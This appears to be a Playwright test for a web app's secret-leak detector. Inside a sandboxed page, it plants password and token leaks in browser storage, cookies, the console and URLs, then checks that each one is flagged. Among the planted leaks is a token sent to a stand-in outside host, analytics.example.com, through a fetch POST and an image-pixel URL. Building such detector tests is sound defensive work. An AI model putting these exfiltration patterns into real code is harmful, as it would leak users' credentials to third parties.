import { DEMO_PASSWORD } from '../sandbox/testing';
import { test, expect } from './fixtures';
import { logIn } from './helpers';
import { SecretWatch } from './secretWatch';

// The watch that every flow runs under, shown to catch each kind of leak. It runs on a bare page:
// the app fixture would fail this test for the leaks it plants.
test('the secret watch finds a secret in each place it may not be, and passes the export', async ({ page, sandbox, context }) => {
  await sandbox.admin.reset();
  await page.route(/^https?:\/\/(?!127\.0\.0\.1[:/]|localhost[:/])/, (route) => route.abort());
  const watch = new SecretWatch(page, new URL(sandbox.url).origin);
  await watch.start();
  await logIn(page, sandbox);
  await expect(page.getByTestId('landing.list').filter({ visible: true })).toBeVisible({ timeout: 15_000 });
  expect(await watch.leaks(await sandbox.admin.secrets(), context)).toEqual([]);
  const token = (await sandbox.admin.secrets()).find((s) => s.kind === 'token')!.value;
  // Signed out: from now on the page's memory may not hold the password either.
  await page.getByTestId('landing.account').filter({ visible: true }).click();
  await page.getByTestId('accountSettings.signOut').filter({ visible: true }).click();
  await page.getByTestId('alertDialog.button2').click();
  await expect(page.getByTestId('loginPassword').filter({ visible: true })).toBeVisible();

  await page.evaluate(
    async ({ password, token, origin, customer }) => {
      console.log(`typed ${password}`);
      localStorage.setItem('remembered', token);
      sessionStorage.setItem('draft', JSON.stringify({ password }));
      document.cookie = `session=${token}`;
      await new Promise<void>((resolve) => {
        const open = indexedDB.open('cache', 1);
        open.onupgradeneeded = () => open.result.createObjectStore('replies');
        open.onsuccess = () => {
          const write = open.result.transaction('replies', 'readwrite');
          write.objectStore('replies').put({ access_token: token }, 'login');
          write.oncomplete = () => resolve();
        };
      });
      // The export's own token is allowed in its query; any other query is not.
      await fetch(`${origin}/api/v1/dashboard/exporttransactions?token=${token}&start_date=2026-01-01&end_date=2026-01-31`).catch(() => {});
      await fetch(`${origin}/api/v1/dashboard/dashboarddata?pwd=${encodeURIComponent(password)}`).catch(() => {});
      // The page's policy refuses a fetch to another host; a picture's address still goes out.
      await fetch('https://analytics.example.com/collect', { method: 'POST', body: token }).catch(() => {});
      await new Promise((resolve) => {
        const pixel = new Image();
        pixel.onload = pixel.onerror = resolve;
        pixel.src = `https://analytics.example.com/pixel?t=${token}`;
      });
      // The secure store keeps memory only: a copy under its old prefix is a leak as well.
      sessionStorage.setItem('quorla.secure.__qhm__lpw', password);
      // A route's parameters never reach the page's address.
      history.pushState({}, '', `/card-details-actions?pin=${encodeURIComponent(password)}`);
      // Nor may anything keep the signed-out customer's own data.
      (window as unknown as { kept: string[] }).kept = [`${customer.segmentZuzoId}`, customer.email];
    },
    { password: DEMO_PASSWORD, token, origin: new URL(sandbox.url).origin, customer: (await sandbox.admin.signedIn())[0]! },
  );

  const leaks = await watch.leaks(await sandbox.admin.secrets(), context, await sandbox.admin.signedIn());
  const found = [...new Set(leaks.map((leak) => `${leak.where}: ${leak.kind}`))].sort();
  expect(found).toEqual(
    [
      'console log: password',
      'localStorage write remembered: token',
      'localStorage remembered: token',
      'sessionStorage write draft: password',
      'sessionStorage draft: password',
      'sessionStorage write quorla.secure.__qhm__lpw: password',
      'sessionStorage quorla.secure.__qhm__lpw: password',
      'page address: password',
      'heap after logout: password',
      'heap after logout: segment id',
      'heap after logout: e-mail',
      'cookie write : token',
      'cookie session: token',
      'IndexedDB write replies: token',
      'IndexedDB: token',
      'request address /api/v1/dashboard/dashboarddata: password',
      'request to https://analytics.example.com: token',
    ].sort(),
  );
  // The masked context names the kind, never the secret itself.
  expect(JSON.stringify(leaks)).not.toContain(token);
  expect(JSON.stringify(leaks)).not.toContain(DEMO_PASSWORD);
});
